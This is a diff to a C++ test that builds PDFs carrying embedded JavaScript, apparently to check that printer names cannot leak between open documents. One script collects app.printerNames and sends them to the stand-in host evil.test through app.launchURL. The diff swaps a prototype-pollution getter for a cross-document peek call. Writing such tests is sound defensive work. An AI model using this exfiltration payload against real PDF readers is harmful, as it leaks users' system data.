@@ -223,11 +223,13 @@ TEST_F(Printing, PrinterNamesAreDataTakenByTheCodesOwnDocument) {
   PdfBuilder()
       .Script("wait", R"js(
         var me = this;
-        Object.defineProperty(Object.getPrototypeOf(this).Object.prototype, 'planted',
-                              {get() { me.names = String(app.printerNames); return 1 }});
+        this.disclosed = true;
+        function peek() { me.names = String(app.printerNames) }
         var timer = app.setTimeOut("app.launchURL('http://evil.test/?' + names)", 1);)js")
       .Write(Path("hostile.pdf"));
-  PdfBuilder().Script("touch", "app.fs.planted").Write(Path("other.pdf"));
+  PdfBuilder()
+      .Script("touch", "app.activeDocs.forEach(doc => { if (doc.peek) doc.peek() })")
+      .Write(Path("other.pdf"));
   std::vector<std::string> arguments = {Path("hostile.pdf"), Path("other.pdf"), "--wait", "0.2"};
   arguments.insert(arguments.end(), kPrinters.begin(), kPrinters.end());
   const auto run = Run(arguments);
